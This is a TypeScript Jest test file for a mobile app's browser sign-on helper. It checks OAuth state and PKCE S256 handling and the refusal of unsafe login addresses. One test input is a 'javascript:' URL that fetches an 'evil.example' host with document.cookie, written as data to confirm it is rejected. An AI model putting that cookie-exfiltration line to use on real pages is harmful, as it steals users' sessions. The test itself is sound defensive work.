/*
 * Checks what openSignOn sends to the browser session and which results it accepts, with the
 * session mocked to answer at once. The returns here come as the session's own result, never as a
 * link event. The request's state and challenge are read back from the opened address, so a test
 * can answer with the matching state or compare the challenge with the verifier in the outcome.
 */
import { createHash } from 'node:crypto';

import * as Linking from 'expo-linking';
import * as WebBrowser from 'expo-web-browser';

import { openSignOn } from './browserSignOn';
import { recordLogPerTest } from './testing/recordedLog';

jest.mock('expo-web-browser', () => ({ ...jest.requireActual('expo-web-browser'), openAuthSessionAsync: jest.fn() }));
// The listener never fires, but it must still return an object with remove, which openSignOn calls
// in its finally block.
jest.mock('expo-linking', () => ({ addEventListener: jest.fn(() => ({ remove: () => undefined })) }));

const openSession = jest.mocked(WebBrowser.openAuthSessionAsync);
const log = recordLogPerTest();

beforeEach(() => {
  // Reset also drops the session's implementation, so no test inherits an answer; the listener
  // below is only cleared, as it has to go on returning its subscription.
  openSession.mockReset();
  jest.mocked(Linking.addEventListener).mockClear();
});

/** The address the browser was sent to. */
const sent = () => new URL(openSession.mock.calls[0][0]);

// The same code path on both phones: the system browser's auth session.
describe('openSignOn on a phone', () => {
  it('sends a state and an S256 challenge, and redeems a return with that state with the verifier', async () => {
    openSession.mockImplementation(async (url) => ({
      type: 'success',
      url: `wattora://?code=abc&state=${new URL(url).searchParams.get('state')}`,
    }));
    const outcome = await openSignOn('https://idp.example/login?redirect_uri=wattora://', 'wattora://');
    // The address already has a query, so the state is joined with "&", and the redirect address
    // inside it stays unencoded.
    expect(openSession).toHaveBeenCalledWith(
      expect.stringMatching(/^https:\/\/idp\.example\/login\?redirect_uri=wattora:\/\/&state=/),
      'wattora://',
    );
    expect(outcome).toMatchObject({ type: 'code', code: 'abc' });
    const verifier = (outcome as { codeVerifier: string }).codeVerifier;
    // S256 means that the challenge is the SHA-256 digest of the verifier in unpadded base64url,
    // so it is computed again here from the verifier the caller receives.
    expect(sent().searchParams.get('code_challenge')).toBe(createHash('sha256').update(verifier).digest('base64url'));
    expect(sent().searchParams.get('code_challenge_method')).toBe('S256');
  });

  it.each([
    ['another state', 'wattora://?code=abc&state=forged'],
    ['no state', 'wattora://?code=abc'],
  ])('refuses a return with %s', async (_case, url) => {
    // A "success" from the session is not enough: its address still has to carry the state that
    // was sent, or the code in it is discarded.
    openSession.mockResolvedValue({ type: 'success', url });
    await expect(openSignOn('https://idp.example/login', 'wattora://')).resolves.toEqual({ type: 'none' });
  });

  it.each([
    ['a script address', 'javascript:fetch("https://evil.example/?"+document.cookie)', 'a "javascript:" address'],
    ['inline data', 'data:text/html,<h1>Sign in</h1>', 'a "data:" address'],
    ['plain HTTP to another host', 'http://idp.example/login', 'a "http:" address'],
    ['another app', 'intent://login#Intent;scheme=evil;end', 'a "intent:" address'],
    ['no address at all', '', 'no absolute address'],
  ])('never opens %s, and logs what it refused without the address', async (_case, loginUrl, kind) => {
    await expect(openSignOn(loginUrl, 'wattora://')).resolves.toEqual({ type: 'none' });
    expect(openSession).not.toHaveBeenCalled();
    // Comparing the whole list shows that one line is logged and that it names only the kind of
    // address: for the script address it holds "javascript:" but none of the script.
    expect(log.lines().map((line) => line.message)).toEqual([`Sign-on address refused: ${kind}, not https`]);
  });
});
